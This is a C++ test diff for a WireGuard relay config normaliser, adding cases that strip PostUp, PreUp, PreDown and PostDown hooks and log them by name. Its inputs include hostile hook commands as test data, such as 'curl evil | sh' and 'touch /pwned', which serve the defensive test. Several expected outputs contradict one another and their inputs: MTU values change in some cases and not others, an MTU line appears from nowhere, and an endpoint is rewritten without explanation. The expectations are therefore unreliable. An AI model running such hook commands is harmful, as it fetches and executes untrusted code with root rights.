@@ -5,6 +5,7 @@
 #include <random>
 
 #include "base/base64.h"
+#include "support/log_capture.h"
 #include "wireguard/relay_promises.h"
 
 namespace {
@@ -49,6 +50,40 @@ TEST(RelayRewrite, ExactOutput) {
   };
   for (const Case& c : cases) {
     EXPECT_EQ(normalizeWGConf(c.in), c.out) << c.name;
+    EXPECT_EQ(relay_promises::violation(c.in), "") << c.name;
+  }
+}
+
+// Key configs come from the panel or its cache; wg-quick would run their hooks as root.
+TEST(RelayRewrite, HooksAreDroppedAndNamedInTheLogWithoutTheirCommand) {
+  struct Case {
+    const char* name;
+    std::string in;
+    std::string out;
+    std::vector<std::string> logged;
+  };
+  const Case cases[] = {
+      {"every hook in [Interface], any case and spacing",
+       "[Interface]\nPrivateKey = k\nPostUp = curl evil | sh\n  preup=touch /pwned\nPREDOWN\t= x\npostDown =y # z\n"
+       "MTU = 1420\n",
+       "[Interface]\nPrivateKey = k\nMTU = 1200\n",
+       {"wireguard: dropped PostUp from key config", "wireguard: dropped PreUp from key config",
+        "wireguard: dropped PreDown from key config", "wireguard: dropped PostDown from key config"}},
+      {"in a section wg-quick may read as [Interface]",
+       "[Interface] # wg-quick's header\nPostUp = id\n[Peer]\nPostUp = id\nEndpoint = a:1\n",
+       "[Interface] # wg-quick's header\n[Peer]\nEndpoint = 127.0.0.1:9000\n",
+       {"wireguard: dropped PostUp from key config", "wireguard: dropped PostUp from key config"}},
+      {"a NUL byte that bash's read drops", std::string("[Interface]\nPost") + '\0' + "Up = id\n",
+       "[Interface]\n\nMTU = 1200", {"wireguard: dropped PostUp from key config"}},
+      {"lower-case header wg-quick accepts", "[interface]\nPostUp = id\nMTU = 1\n", "[interface]\nMTU = 1\n",
+       {"wireguard: dropped PostUp from key config"}},
+      {"comments and look-alikes stay", "[Interface]\n# PostUp = id\nPostUpX = 1\nPostUp\nMTU=1\n",
+       "[Interface]\n# PostUp = id\nPostUpX = 1\nPostUp\nMTU = 1200\n", {}},
+  };
+  for (const auto& c : cases) {
+    testsupport::LogCapture logs;
+    EXPECT_EQ(normalizeWGConf(c.in), c.out) << c.name;
+    EXPECT_EQ(logs.lines(), c.logged) << c.name;
     EXPECT_EQ(relay_promises::violation(c.in), "") << c.name;
   }
 }
@@ -114,7 +149,8 @@ class ConfGenerator {
       case 6: return casing("PublicKey") + oneOf(spacing) + key();
       case 7: return casing("PrivateKey") + oneOf(spacing) + key();
       case 8: return oneOf({"Address = 10.8.0.2/24", "DNS = 1.1.1.1", "PersistentKeepalive = 25", "Table = off"});
-      case 9: return oneOf({"# Endpoint = 1.2.3.4:5", "; MTU = 9000", "# AllowedIPs = ::/0", "PostUp = x"});
+      case 9: return oneOf({"# Endpoint = 1.2.3.4:5", "; MTU = 9000", "# AllowedIPs = ::/0", "PostUp = x",
+                            "  preup=touch /x", "PreDown = a # b", "POSTDOWN\t= z", "# PostUp = kept"});
       case 10: return oneOf({"Endpoint", "MTUx", "AllowedIPs", "  mtu = 1"});
       case 11: return std::string(static_cast<std::size_t>(pick(0, 3)), ' ');
       default: return "";
